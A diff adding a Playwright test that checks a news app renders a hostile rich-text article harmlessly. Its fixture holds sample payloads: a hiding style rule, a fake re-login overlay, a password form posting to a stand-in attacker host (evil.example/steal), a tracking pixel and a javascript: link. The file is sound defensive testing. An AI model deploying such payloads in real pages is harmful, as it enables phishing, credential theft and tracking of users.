@@ -1,0 +1,71 @@
+// What a hostile article, a hung request or a mangled answer may do to the app: nothing lasting.
+import type { NewsDetail, NewsItem } from '@tessary/contract'
+import type { Page } from '@playwright/test'
+import { expect, test } from '../fixtures.ts'
+import { login, storedToken } from '../support/app.ts'
+
+const NEWS = 57
+
+const HOSTILE_ARTICLE = [
+  '<style>* { display: none !important }</style>',
+  '<div style="position:fixed;inset:0;z-index:99999;background:#000;color:#fff">请重新登录</div>',
+  '<form action="https://evil.example/steal"><input type="password" placeholder="请输入登录密码"></form>',
+  '<p>正文第一段<img src="https://track.example/pixel.gif?u=1" alt="跟踪"></p>',
+  '<p><a href="#/pages/login/login">回到登录</a> <a href="javascript:document.title=\'pwned\'">脚本链接</a></p>',
+  '<p><a href="https://www.example.cn/">省平台官网</a> <a href="tel:0791-88886666">服务电话</a></p>',
+].join('')
+
+/** Opens the first rich-text article of the news feed with `content` in place of its own. */
+async function openArticleWith(page: Page, content: string): Promise<NewsDetail> {
+  await login(page, 'demo_enterprise')
+  await expect(page.getByRole('tab', { name: '最新动态', selected: true })).toBeVisible()
+  const token = await storedToken(page)
+  const feed = await page.request.get(`/api/nqNews/news/recommendList?newsTypeId=${NEWS}`, { headers: { authorization: token } })
+  const { rows } = (await feed.json()) as { rows: NewsItem[] }
+  for (const row of rows) {
+    const answer = await page.request.get(`/api/nqNews/news/${row.id}`, { headers: { authorization: token } })
+    const { data } = (await answer.json()) as { data: NewsDetail }
+    if (data.fileType !== '5') continue
+    await page.route(`**/api/nqNews/news/${row.id}`, (route) => route.fulfill({ json: { code: 200, msg: '操作成功', data: { ...data, content } } }))
+    await page.getByRole('heading', { name: row.title, exact: true }).first().click()
+    await expect(page.getByRole('heading', { level: 1 })).toHaveText(row.title)
+    return data
+  }
+  throw new Error('the demo news feed needs a rich-text article')
+}
+
+test('a hostile article is shown harmless: no restyling, overlay, password field, tracking or navigation away', async ({ page }) => {
+  const tracked: string[] = []
+  await page.route('https://track.example/**', (route) => {
+    tracked.push(route.request().url())
+    return route.abort()
+  })
+  await page.route('https://www.example.cn/**', (route) => route.fulfill({ contentType: 'text/html', body: '<p>官网</p>' }))
+  const token = await openArticleWith(page, HOSTILE_ARTICLE).then(() => storedToken(page))
+
+  await expect(page.getByText('正文第一段')).toBeVisible()
+  await expect(page.getByRole('heading', { level: 1 })).toBeVisible()
+  await expect(page.getByPlaceholder('请输入登录密码')).toHaveCount(0)
+  await expect(page.getByAltText('跟踪')).toHaveCount(0)
+  expect(tracked).toEqual([])
+  // The would-be overlay sits in the article's flow: the bar below it still takes taps.
+  await expect(page.getByText('请重新登录')).toBeVisible()
+  await page.getByRole('button', { name: '点赞' }).click({ timeout: 5000 })
+
+  await page.getByText('回到登录').click()
+  await page.getByText('脚本链接').click()
+  await expect(page).toHaveURL(/#\/pages\/propviedeo\/propviedeo$/)
+  expect(await page.title()).not.toBe('pwned')
+  expect(await storedToken(page)).toBe(token)
+
+  await page.getByText('服务电话').click()
+  await expect(page.getByText('是否拨打 0791-88886666？')).toBeVisible()
+  await page.getByRole('button', { name: '取消' }).click()
+  await expect(page.getByText('是否拨打 0791-88886666？')).toBeHidden()
+
+  await page.getByText('省平台官网').click()
+  await expect(page).toHaveURL(/#\/pages\/webView\/webView\?url=/)
+  await expect(page.getByTitle('网页')).toHaveAttribute('src', 'https://www.example.cn/')
+  await page.goBack()
+  await expect(page).toHaveURL(/#\/pages\/propviedeo\/propviedeo$/)
+})
